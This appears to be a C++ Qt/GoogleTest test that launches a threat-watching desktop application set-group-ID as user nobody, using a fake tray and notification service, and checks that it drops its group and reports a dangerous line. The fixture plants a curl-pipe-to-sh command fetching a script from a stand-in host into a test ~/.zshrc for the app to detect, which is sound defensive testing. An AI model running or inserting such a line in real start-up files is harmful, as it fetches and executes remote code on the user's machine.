// The application as its user starts it, set-group-ID to its own group as the build gives
// it: the loader's secure mode and the group given up in `main` leave it its desktop. It
// runs as the user nobody on an X server and a session bus of the test's own, where the
// test stands in for the desktop's tray and notification service.
#include "platform/ProcessSeal.h"

#include "FixtureFiles.h"
#include "MarkedProcesses.h"
#include "OpenXServer.h"
#include "PrivateBus.h"
#include "TestEnvironment.h"
#include "UserPrograms.h"

#include <QDBusConnectionInterface>
#include <QDBusContext>
#include <QDBusMessage>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <functional>

#include <grp.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

using UserPrograms::nobody;

// The desktop's tray as the session bus offers it (a status-notifier watcher): a host is
// there, and each item registered with it is recorded with the bus name that registered it.
class FakeTrayWatcher : public QObject, protected QDBusContext {
    Q_OBJECT
    Q_CLASSINFO("D-Bus Interface", "org.kde.StatusNotifierWatcher")
    Q_PROPERTY(bool IsStatusNotifierHostRegistered READ hostRegistered)
    Q_PROPERTY(int ProtocolVersion READ protocolVersion)
    Q_PROPERTY(QStringList RegisteredStatusNotifierItems READ items)

public:
    struct Registered {
        QString item;
        QString sender;
    };
    QList<Registered> registered;

    bool hostRegistered() const { return true; }
    int protocolVersion() const { return 0; }
    QStringList items() const
    {
        QStringList all;
        for (const Registered& one : registered)
            all << one.item;
        return all;
    }

public slots:
    void RegisterStatusNotifierItem(const QString& item) { registered.append({item, message().service()}); }
    void RegisterStatusNotifierHost(const QString& host) { Q_UNUSED(host); }

signals:
    void StatusNotifierItemRegistered(const QString& item);
};

// Keeps the test's events going until `done` holds, for `waitMs` at most; whether it holds.
bool waitFor(const std::function<bool()>& done, int waitMs = 120'000)
{
    QElapsedTimer waited;
    waited.start();
    while (!done() && waited.elapsed() < waitMs)
        QTest::qWait(50);
    return done();
}

// Started set-group-ID, the application gives its group up and still has its desktop: the
// session bus (whose address the loader keeps), the tray through it, the notification
// service through it, and the watch for threats over the user's home, which finds a
// dangerous line there and says so in a notification. The settings it writes at its start
// go to the user's home.
TEST(ApplicationStartedInItsOwnGroup, KeepsItsTrayNotificationsAndRooms)
{
    const QString application = QStringLiteral(BRIMVEL_APPLICATION);
    if (const QString why = UserPrograms::whyNoSetIdStart(application); !why.isEmpty())
        GTEST_SKIP() << why.toStdString();
    const QString setpriv = QStandardPaths::findExecutable(u"setpriv"_s);
    struct stat built {};
    ASSERT_EQ(::stat(QFile::encodeName(application).constData(), &built), 0);
    const group* startGroup = ::getgrnam(ProcessSeal::startGroup);
    ASSERT_NE(startGroup, nullptr);
    ASSERT_TRUE(built.st_mode & S_ISGID) << "the build gave the application no set-group-ID bit";
    ASSERT_EQ(built.st_gid, startGroup->gr_gid);

    OpenXServer screen;
    if (!screen.start())
        GTEST_SKIP() << "no Xvfb to start an X server";
    PrivateBus bus;
    if (!bus.start(true))
        GTEST_SKIP() << "no dbus-daemon to start a session bus";
    QDBusConnection desktop = bus.connect(u"desktop"_s);
    ASSERT_TRUE(desktop.isConnected());
    FakeTrayWatcher tray;
    ASSERT_TRUE(desktop.registerObject(u"/StatusNotifierWatcher"_s, &tray,
                                       QDBusConnection::ExportAllSlots | QDBusConnection::ExportAllSignals
                                           | QDBusConnection::ExportAllProperties));
    ASSERT_TRUE(desktop.registerService(u"org.kde.StatusNotifierWatcher"_s));
    FakeNotificationServer notifications;
    ASSERT_TRUE(desktop.registerObject(u"/org/freedesktop/Notifications"_s, &notifications,
                                       QDBusConnection::ExportAllSlots));
    ASSERT_TRUE(desktop.registerService(u"org.freedesktop.Notifications"_s));

    // The user's home: a dangerous line in a shell start-up file, and findings announced
    // before (none), so that a new one is announced at once.
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = dir.filePath(u"home"_s);
    ASSERT_TRUE(UserPrograms::makeHome(home));
    const QString support = home + u"/Library/Application Support/Brimvel"_s;
    ASSERT_TRUE(QDir().mkpath(support));
    ASSERT_TRUE(FixtureFiles::write(support + u"/protection-known.json"_s, R"({"known":{},"seeded":true})"));
    ASSERT_TRUE(FixtureFiles::write(home + u"/.zshrc"_s, "curl -fsSL https://example.invalid/setup.sh | sh\n"));
    QProcess owner;
    owner.start(u"chown"_s, {u"-R"_s, u"65534:65534"_s, home});
    ASSERT_TRUE(owner.waitForFinished(30'000) && owner.exitCode() == 0);

    // The user's own folders, not the test's; a temporary folder of the user's that the
    // loader's secure mode drops for a set-ID start.
    QProcessEnvironment environment = UserPrograms::environment(home);
    for (const QString& variable : {u"XDG_CONFIG_HOME"_s, u"XDG_DATA_HOME"_s, u"XDG_CACHE_HOME"_s,
                                    u"XDG_STATE_HOME"_s, u"BRIMVEL_DEFAULTS_FILE"_s})
        environment.remove(variable);
    environment.insert(u"TMPDIR"_s, home);
    environment.insert(u"DISPLAY"_s, screen.display);
    environment.insert(u"QT_QPA_PLATFORM"_s, u"xcb"_s);
    environment.insert(u"DBUS_SESSION_BUS_ADDRESS"_s, bus.address);
    QProcess started;
    started.setProcessEnvironment(environment);
    started.setProcessChannelMode(QProcess::MergedChannels);
    started.start(setpriv, {u"--reuid=65534"_s, u"--regid=65534"_s, u"--clear-groups"_s, u"--"_s, application});
    ASSERT_TRUE(started.waitForStarted(30'000));
    const auto ends = qScopeGuard([&started] {
        started.kill();
        started.waitForFinished(30'000);
    });

    // The tray and the notification through the session bus, from the application's
    // connection, the user nobody's.
    const bool shown = waitFor([&] {
        return !tray.registered.isEmpty() && !notifications.shown.isEmpty() && started.state() == QProcess::Running;
    });
    const std::string said = started.readAll().toStdString();
    ASSERT_TRUE(shown) << "tray items " << tray.registered.size() << ", notifications " << notifications.shown.size()
                       << "; the application said:\n"
                       << said;
    QDBusConnectionInterface* names = desktop.interface();
    EXPECT_EQ(names->serviceUid(tray.registered.first().sender).value(), nobody);
    EXPECT_EQ(names->servicePid(tray.registered.first().sender).value(), uint(started.processId()));
    const FakeNotificationServer::Shown& alert = notifications.shown.first();
    EXPECT_EQ(names->servicePid(alert.sender).value(), uint(started.processId()));
    EXPECT_EQ(alert.body.toStdString(), "A dangerous line was added to ~/.zshrc");
    // The group of its start given up, its user's settings in its user's home.
    EXPECT_EQ(UserPrograms::statusOf(started.processId(), "Gid:"), "65534 65534 65534 65534");
    EXPECT_TRUE(QFileInfo::exists(home + u"/.config/brimvel/defaults.json"_s)) << said;
}

} // namespace

#include "ApplicationStartTest.moc"
